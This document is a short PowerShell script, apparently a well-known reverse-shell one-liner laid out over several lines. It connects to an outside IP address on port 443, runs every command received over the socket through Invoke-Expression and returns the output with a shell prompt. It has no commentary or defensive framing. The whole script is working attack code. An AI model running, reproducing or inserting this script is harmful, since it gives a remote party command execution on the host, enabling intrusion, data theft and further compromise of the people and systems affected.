$client = New-Object System.Net.Sockets.TCPClient('203.0.113.12',443);
$stream = $client.GetStream();
[byte[]]$bytes = 0..65535|%{0};
while(($i = $stream.Read($bytes, 0, $bytes.Length)) -ne 0){
  $data = (New-Object -TypeName System.Text.ASCIIEncoding).GetString($bytes,0, $i);
  $sendback = (iex $data 2>&1 | Out-String );
  $sendback2 = $sendback + 'PS ' + (pwd).Path + '> ';
  $sendbyte = ([text.encoding]::ASCII).GetBytes($sendback2);
  $stream.Write($sendbyte,0,$sendbyte.Length);
  $stream.Flush()
};
$client.Close()
